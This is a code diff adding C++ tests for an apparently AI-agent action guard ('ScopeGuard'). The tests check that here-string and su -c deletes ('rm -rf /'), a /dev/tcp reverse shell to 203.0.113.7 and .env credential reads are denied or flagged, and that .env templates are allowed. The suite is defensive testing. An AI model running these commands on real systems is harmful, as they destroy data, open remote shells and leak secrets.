@@ -415,6 +415,43 @@ TEST(ScopeGuard, SystemSecretsProcessMemoryAndSubstitutedCommandsAsk) {
     expectCases(cases);
 }
 
+// A shell reads its script from a here-string or su -c as well as from -c; /dev/tcp opens a
+// connection. Each form reaches the rules of the commands it holds.
+TEST(ScopeGuard, ScriptsFromHereStringsSuAndDevTcpAreReviewed) {
+    const std::string wipe = "루트·홈·작업 폴더 전체 삭제";
+    const std::string sudo = "관리자 권한 실행";
+    const std::string upload = "외부 서버에 데이터 전송";
+    const std::string none = "위험한 작업이 감지되지 않음";
+    const std::vector<Case> cases = {
+        {"here-string", "bash", "sh <<< 'rm -rf ~'", "", "deny", {wipe}, 0.98},
+        {"here-string glued", "bash", "bash <<<'rm -rf /'", "", "deny", {wipe}, 0.98},
+        {"su -c", "bash", "su -c 'rm -rf /'", "", "deny", {sudo, wipe}, 0.98},
+        {"su --command=", "bash", "su root --command='rm -rf ~'", "", "deny", {sudo, wipe}, 0.98},
+        {"sudo su -c", "bash", "sudo su - -c 'rm -rf ~'", "", "deny", {sudo, wipe}, 0.98},
+        {"su alone", "bash", "su -", "", "ask", {sudo}, 0.65},
+        {"reverse shell", "bash", "bash -i >& /dev/tcp/203.0.113.7/4444 0>&1", "", "ask", {upload}, 0.65},
+        // Near miss: a here-string into a reader is data, not a script.
+        {"here-string into grep", "bash", "grep -c x <<< 'rm -rf ~'", "", "allow", {none}, 0.05},
+    };
+    expectCases(cases);
+}
+
+// The committed templates of an .env file hold variable names only; the file itself and its
+// variants stay credentials.
+TEST(ScopeGuard, EnvTemplatesAreNotCredentials) {
+    const std::string credentials = "인증 정보 읽기 또는 전송";
+    const std::string none = "위험한 작업이 감지되지 않음";
+    const std::vector<Case> cases = {
+        {"example", "bash", "cat .env.example", "", "allow", {none}, 0.05},
+        {"sample in a folder", "bash", "grep DB_ config/.env.sample", "", "allow", {none}, 0.05},
+        {"template read by a tool", "read_file", std::nullopt, "", "allow", {none}, 0.05, ".env.template"},
+        {"env", "bash", "cat .env", "", "deny", {credentials}, 0.98},
+        {"production", "bash", "cat .env.production", "", "deny", {credentials}, 0.98},
+        {"example with a suffix", "bash", "cat .env.example.local", "", "deny", {credentials}, 0.98},
+    };
+    expectCases(cases);
+}
+
 TEST(ScopeGuard, EveryTextArgumentPastItsCapAsks) {
     const std::string limit = "검사 한도에 걸려 일부를 확인하지 못함";
     const auto decide = [](const std::string& request, const ProposedAction& action,
